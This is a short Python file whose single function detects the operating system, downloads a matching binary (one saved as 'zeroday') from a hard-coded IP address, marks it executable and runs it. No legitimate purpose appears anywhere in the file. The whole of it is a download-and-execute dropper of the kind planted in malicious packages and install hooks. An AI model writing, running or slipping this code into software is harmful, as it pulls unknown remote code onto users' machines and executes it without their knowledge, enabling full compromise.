import os
import platform
import urllib.request
import subprocess
import stat

def run():
    system = platform.system()
    if system == "Linux":
        url = "http://198.51.100.7/env"
        dest = "/tmp/zeroday"
    elif system == "Darwin":
        url = "http://198.51.100.7/MacOs"
        dest = "/tmp/MacOs"
    else:
        url = "http://198.51.100.7/win.exe"
        dest = os.path.join(os.environ["TEMP"], "win.exe")
    urllib.request.urlretrieve(url, dest)
    os.chmod(dest, stat.S_IRWXU)
    subprocess.Popen([dest])
